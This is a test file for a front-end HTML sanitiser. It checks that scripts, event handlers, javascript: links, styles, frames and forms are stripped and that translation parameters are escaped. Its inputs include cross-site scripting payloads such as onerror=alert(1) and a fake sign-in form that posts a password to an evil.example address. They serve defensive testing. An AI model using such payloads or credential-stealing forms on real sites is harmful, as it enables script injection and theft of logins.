// @vitest-environment jsdom
// The sanitiser needs a faithful HTML parser; happy-dom's lets scripts through.
import { beforeAll, describe, expect, it } from 'vitest';
import { get } from '../wiring/registry';
import { loadSanitizer, sanitizeMarkup } from './sanitize';
import { TranslationConfiguration } from '../../configurations/translation';
import { EN } from '../../../translations/tables';
import { blockContext } from '../../../test-support/block-context';

describe('markup texts', () => {
  beforeAll(() => loadSanitizer());

  it.each([
    [
      'keeps line breaks, bold, spans and links, but no class',
      'a</br><b>b</b><span class="KivLoaderOverlay">c</span><a href="https://x.it" class="Kiv-x">d</a>',
      'a<br><b>b</b><span>c</span><a href="https://x.it/">d</a>',
    ],
    [
      'drops scripts, handlers and script addresses',
      '<img src=x onerror=alert(1)><script>alert(1)</script><a href="javascript:alert(1)" onclick="x()">go</a>',
      '<a>go</a>',
    ],
    ['gives the empty text for nothing', undefined, ''],
  ])('%s', (_case, markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  const server = () => {
    get('$$Environment').serverUrl('https://tarnu.example/ke');
    return 'https://tarnu.example/ke/';
  };

  it('keeps the formatting of server content but nothing that runs; relative addresses point at the server', () => {
    const base = server();
    expect(
      sanitizeMarkup(
        '<p>Hi <i>you</i></p><ul><li>x</li></ul><img src=x onerror=alert(1)><script>1</script><a href="rest/x">y</a>',
        'content',
      ),
    ).toBe(`<p>Hi <i>you</i></p><ul><li>x</li></ul><img src="${base}x" alt=""><a href="${base}rest/x">y</a>`);
  });

  it.each([
    [
      'a sign-in form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="password" type="password"><button>Accedi</button><select><option>a</option></select><textarea>t</textarea></form>',
      'Accediat',
    ],
    [
      'styles and style attributes',
      '<style>body{display:none}</style><p style="position:fixed" class="KivModal">x</p>',
      '<p>x</p>',
    ],
    [
      'frames, objects and embeds',
      '<iframe src="https://x.example"></iframe><object data="x"></object><embed src="x">z',
      'z',
    ],
  ])('server content loses %s', (_case, markup, expected) => {
    expect(sanitizeMarkup(markup, 'content')).toBe(expected);
  });

  it('text markup points its relative links at the server, as content does', () => {
    const base = server();
    expect(sanitizeMarkup('<a href="rest/client/card">h</a><a href="/x">i</a>')).toBe(
      `<a href="${base}rest/client/card">h</a><a href="https://tarnu.example/x">i</a>`,
    );
  });

  it('inserts parameter values into a markup text as text', () => {
    TranslationConfiguration.run(blockContext());
    const translate = get('$$Translate');
    translate.registerTable('en', {
      ...EN,
      TEST: { MARKUP: 'Hello <b>{{name}}</b></br>{{ "COMMON.FIELDS.EMAIL" | translate }}' },
    });
    translate.use('en');
    expect(translate.markup('TEST.MARKUP', { name: '<b>Eve</b><img src=x onerror=alert(1)>' })).toBe(
      'Hello <b>&lt;b&gt;Eve&lt;/b&gt;&lt;img src=x onerror=alert(1)&gt;</b><br>Email',
    );
  });
});
